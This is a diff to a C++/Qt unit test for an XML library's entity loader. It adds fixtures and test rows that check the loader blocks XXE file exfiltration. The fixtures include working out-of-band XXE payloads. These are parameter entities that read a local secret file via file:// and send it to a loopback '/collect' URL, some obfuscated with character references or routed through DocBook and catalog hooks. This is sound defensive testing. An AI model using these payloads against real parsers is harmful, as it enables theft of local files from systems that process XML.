@@ -2,9 +2,11 @@
 #include "arbolex/parser/DTD.h"
 #include "arbolex/parser/Entity.h"
 #include "arbolex/parser/XMLException.h"
+#include "arbolex/util/Name.h"
 #include "arbolex/util/StringInputStream.h"
 
 #include <QByteArray>
+#include <QDir>
 #include <QFile>
 #include <QHash>
 #include <QTemporaryDir>
@@ -166,6 +168,17 @@ private:
         f.write(text);
     }
 
+    // The text of an internal parameter entity, written as a literal, whose
+    // markup is all character references: it declares %xf; reading the
+    // secret and %xg;, which declares %xx; with the secret in its URL, and
+    // expands both.
+    static QString hiddenExfiltration()
+    {
+        return QStringLiteral("&#60;!ENTITY &#37; xf SYSTEM 'file://{dir}/secret.txt'>"
+                              "&#60;!ENTITY &#37; xg &#34;&#60;!ENTITY &#38;#37; xx SYSTEM "
+                              "'http://127.0.0.1:{port}/collect?d=&#37;xf;'>&#34;>&#37;xg;&#37;xx;");
+    }
+
     LoopbackServer m_server;
     QTemporaryDir m_dir;
 };
@@ -178,6 +191,43 @@ void TestEntityLoader::initTestCase()
     put(QStringLiteral("part.xml"), "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\n<p>caf\xE9</p>\n");
     put(QStringLiteral("local.dtd"), "<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n");
     put(QStringLiteral("mod.ent"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"secret.txt\">\n");
+    put(QStringLiteral("a secret.txt"), SECRET);
+    put(QString::fromUtf8("geheim-\xC3\xA4.txt"), SECRET);
+    // a local book: chapters in local files, and a customisation layer over
+    // DocBook that adds a module of its own through DocBook's hook
+    put(QStringLiteral("ch1.xml"), "<para>One <mine>x</mine></para>");
+    put(QStringLiteral("custom.dtd"),
+        "<!ENTITY % local.para.char.mix \"| mine\">\n"
+        "<!ENTITY % intermod.redecl.module \"INCLUDE\">\n"
+        "<!ENTITY % rdbmods \"<!ENTITY &#37; mine SYSTEM 'mine.mod'>&#37;mine;\">\n"
+        "<!ENTITY % db PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
+        "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">\n%db;\n");
+    put(QStringLiteral("mine.mod"), "<!ELEMENT mine (#PCDATA)>\n");
+    // a local DTD whose declarations take their system identifiers from a
+    // module on http
+    // (libxml2 expands a reference between the parts of a declaration only
+    // inside an entity)
+    put(QStringLiteral("borrowed.dtd"),
+        fill(QStringLiteral("<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/sysid.mod\">\n%net;\n"
+                            "<!ENTITY % decls SYSTEM \"borrowed.mod\">\n%decls;\n"))
+            .toUtf8());
+    put(QStringLiteral("borrowed.mod"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM %sys;>\n");
+    put(QStringLiteral("borrowed-pe.dtd"),
+        fill(QStringLiteral("<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/sysid.mod\">\n%net;\n"
+                            "<!ENTITY % decls SYSTEM \"borrowed-pe.mod\">\n%decls;\n"))
+            .toUtf8());
+    put(QStringLiteral("borrowed-pe.mod"),
+        fill(QStringLiteral("<!ENTITY % leak SYSTEM %sys;>\n"
+                            "<!ENTITY % send \"<!ENTITY &#37; xx SYSTEM 'http://127.0.0.1:{port}/collect?d=%leak;'>\">\n"
+                            "%send;\n%xx;\n<!ELEMENT d (#PCDATA)>\n"))
+            .toUtf8());
+    // a module expanded in a literal first and read again after, naming a
+    // module beside it
+    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("sub")));
+    put(QStringLiteral("again.dtd"), "<!ENTITY % ext SYSTEM \"sub/ext.mod\">\n<!ENTITY % copy \"%ext;\">\n%ext;\n"
+                                     "<!ELEMENT d (#PCDATA)>\n");
+    put(QStringLiteral("sub/ext.mod"), "<!ENTITY inner SYSTEM \"inner.xml\">\n");
+    put(QStringLiteral("sub/inner.xml"), "beside");
 
     auto serve = [&](const char *path, const QString &body) { m_server.serve(path, fill(body).toUtf8()); };
     // the pattern that sends a local file out: one parameter entity reads
@@ -200,6 +250,33 @@ void TestEntityLoader::initTestCase()
     m_server.redirect("/hop", fill(QStringLiteral("http://localhost:{port}/hop-target.dtd")).toUtf8());
     serve("/hop-target.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://127.0.0.1:{port}/mod.ent\">\n%mod;\n"));
     m_server.redirect("/moved-evil.dtd", fill(QStringLiteral("http://127.0.0.1:{port}/evil.dtd")).toUtf8());
+
+    // Markup written with character references, in a parameter entity that
+    // a DTD from the catalog expands later: DocBook expands %dbcent; and,
+    // once the redeclaration module is switched on, %rdbmods;. The text
+    // declares an entity that reads the secret and one that sends it out.
+    serve("/evil-dbcent.dtd", QStringLiteral("<!ENTITY % dbcent \"") + hiddenExfiltration() +
+                                  QStringLiteral("\">\n<!ENTITY % db PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
+                                                 "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">\n%db;\n"));
+    // A public identifier the catalog knows, with a local file as its
+    // system identifier: the catalog supplies the text, and the text that
+    // expands it is still the text of this DTD.
+    serve("/evil-catalog.dtd",
+          QStringLiteral("<!ENTITY % cat PUBLIC \"-//W3C//ENTITIES Diacritical Marks for MathML 2.0//EN\" "
+                         "\"file://{dir}/secret.txt\">\n"
+                         "<!ENTITY % read \"%cat;&#60;!ENTITY &#37; xf SYSTEM 'file://{dir}/secret.txt'>\">\n%read;\n"
+                         "<!ENTITY % send \"<!ENTITY &#37; xx SYSTEM 'http://127.0.0.1:{port}/collect?d=%xf;'>\">\n"
+                         "%send;\n%xx;\n<!ELEMENT d EMPTY>\n"));
+    // a DTD on http with modules of its own on the same host, one of them
+    // relative to an internal entity's text
+    serve("/modular.dtd", QStringLiteral("<!ENTITY % base SYSTEM \"http://127.0.0.1:{port}/base.mod\">\n%base;\n"
+                                         "<!ENTITY % decl \"<!ENTITY &#37; extra SYSTEM 'extra.mod'>\">\n%decl;\n"
+                                         "%extra;\n"));
+    serve("/base.mod", QStringLiteral("<!ELEMENT d (e*)>\n<!ENTITY % more SYSTEM \"more.mod\">\n%more;\n"));
+    serve("/evil-space.dtd", QStringLiteral("<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"{dir}/a secret.txt\">\n"));
+    serve("/sysid.mod", QStringLiteral("<!ENTITY % sys '\"file://{dir}/secret.txt\"'>\n"));
+    serve("/more.mod", QStringLiteral("<!ELEMENT e EMPTY>\n"));
+    serve("/extra.mod", QStringLiteral("<!ATTLIST e n CDATA #IMPLIED>\n"));
 }
 
 void TestEntityLoader::originRule_data()
@@ -241,10 +318,56 @@ void TestEntityLoader::originRule_data()
     QTest::newRow("a document read over http, its DTD a local file")
         << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << remote << "dtd1" << QStringList{}
         << QStringList{};
-    // only the loader itself writes the mark a refused entity keeps
-    QTest::newRow("a document read over http, its DTD named with the refusal mark")
-        << "<!DOCTYPE d SYSTEM \"arbolex-refused:0:file://{dir}/local.dtd\"><d/>" << remote << "dtd1"
+    const QString docbook = QStringLiteral("<!DOCTYPE article PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
+                                           "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\"");
+    QTest::newRow("exfiltration: markup in character references, expanded by DocBook for a document over http")
+        << docbook + " [<!ENTITY % dbcent \"" + hiddenExfiltration() + "\">]><article/>" << remote << "dtd2"
+        << QStringList{} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: the same through the redeclaration module")
+        << docbook + " [<!ENTITY % intermod.redecl.module \"INCLUDE\"><!ENTITY % rdbmods \"" +
+               hiddenExfiltration() + "\">]><article/>"
+        << remote << "dtd2" << QStringList{} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: markup in character references, in a DTD on http that DocBook expands")
+        << "<!DOCTYPE article SYSTEM \"http://127.0.0.1:{port}/evil-dbcent.dtd\"><article/>" << local << "dtd2"
+        << QStringList{"/evil-dbcent.dtd"} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: a catalog entity declared with a local file")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-catalog.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/evil-catalog.dtd"} << QStringList{};
+    QTest::newRow("modules on the same host, one named in an entity's text")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/modular.dtd\"><d><e n=\"1\"/></d>" << local << ""
+        << QStringList{"/modular.dtd", "/base.mod", "/more.mod", "/extra.mod"} << QStringList{};
+    QTest::newRow("DocBook 4.5 from the catalog, for a document over http")
+        << docbook + "><article><title>T</title><para>caf&eacute; &mdash;</para></article>" << remote << ""
         << QStringList{} << QStringList{};
+    QTest::newRow("XHTML 1.0 from the catalog, for a document over http")
+        << "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" "
+           "\"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">"
+           "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>T</title></head>"
+           "<body><p>&eacute;&hearts;&euro;</p></body></html>"
+        << remote << "" << QStringList{} << QStringList{};
+    QTest::newRow("a local book: a customised DocBook, chapters in local files")
+        << "<!DOCTYPE article SYSTEM \"custom.dtd\" [<!ENTITY ch1 SYSTEM \"ch1.xml\">]>"
+           "<article><title>T</title>&ch1;<para>&eacute;</para></article>"
+        << local << "" << QStringList{} << QStringList{};
+    QTest::newRow("exfiltration: a local entity's system identifier from an http module")
+        << "<!DOCTYPE d SYSTEM \"borrowed.dtd\"><d>&secret;</d>" << local << "invalid" << QStringList{"/sysid.mod"}
+        << QStringList{};
+    QTest::newRow("exfiltration: a local parameter entity's system identifier from an http module")
+        << "<!DOCTYPE d SYSTEM \"borrowed-pe.dtd\"><d/>" << local << "dtd2" << QStringList{"/sysid.mod"}
+        << QStringList{};
+    QTest::newRow("a local module expanded in a literal, then read again")
+        << "<!DOCTYPE d SYSTEM \"again.dtd\"><d>&inner;</d>" << local << "" << QStringList{} << QStringList{};
+    QTest::newRow("DocBook 4.5 from the catalog, for a local document")
+        << docbook + "><article><title>T</title><para>&eacute; &mdash;</para></article>" << local << ""
+        << QStringList{} << QStringList{};
+    // only the loader itself writes the mark a refused entity keeps
+    QTest::newRow("a document read over http, its DTD named with the verdict mark")
+        << "<!DOCTYPE d SYSTEM \"arbolex-judged:0:l:file://{dir}/local.dtd\"><d/>" << remote << "dtd1"
+        << QStringList{} << QStringList{};
+    QTest::newRow("a document read over http, an entity named with the verdict mark")
+        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM "
+           "\"arbolex-judged:0:l:file://{dir}/secret.txt\">]><d>&secret;</d>"
+        << remote << "invalid" << QStringList{} << QStringList{};
 }
 
 void TestEntityLoader::originRule()
@@ -272,6 +395,12 @@ void TestEntityLoader::originRule()
     }
     for (const ErrorMsg &e : d->getErrorMsg())
         texts << e.getText();
+    // nothing of the secret reached the entities' texts
+    if (d->getDTD()) {
+        for (const QList<Entity *> *table : {&d->getDTD()->getEntities(), &d->getDTD()->getParameterEntities()})
+            for (const Entity *e : *table)
+                QVERIFY2(!e->getValue().contains(QString::fromLatin1(SECRET)), qPrintable(e->getName()->toString()));
+    }
     QVERIFY2(ended == outcome, qPrintable(ended + QLatin1String(": ") + texts.join(QLatin1String(" | "))));
 
     const QList<QByteArray> requests = m_server.requests();
@@ -315,6 +444,22 @@ void TestEntityLoader::readAfterParse_data()
     QTest::newRow("an entity on the network")
         << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY net SYSTEM \"http://127.0.0.1:{port}/part.xml\">]><d>&net;</d>"
         << local << "net" << "" << "not read from the network";
+    // libxml2 makes no URI of a system identifier with a space or a
+    // letter outside ASCII: the parse reads nothing, and neither does the
+    // read after it
+    QTest::newRow("a system identifier with a space, named by a document read over http")
+        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"{dir}/a secret.txt\">]><d>&secret;</d>"
+        << remote << "secret" << "" << "not a URI";
+    QTest::newRow("a system identifier with a space, named by an http DTD")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-space.dtd\"><d>&secret;</d>" << local << "secret" << ""
+        << "not a URI";
+    QTest::newRow("a system identifier with a letter outside ASCII, named by a document read over http")
+        << QString::fromUtf8("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM "
+                             "\"file://{dir}/geheim-\xC3\xA4.txt\">]><d>&secret;</d>")
+        << remote << "secret" << "" << "not a URI";
+    QTest::newRow("a system identifier with a space in a local document")
+        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"{dir}/a secret.txt\">]><d>&secret;</d>" << local
+        << "secret" << "" << "not a URI";
     QTest::newRow("a relative reference in a document without a place")
         << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>" << "" << "part" << ""
         << "cannot resolve";
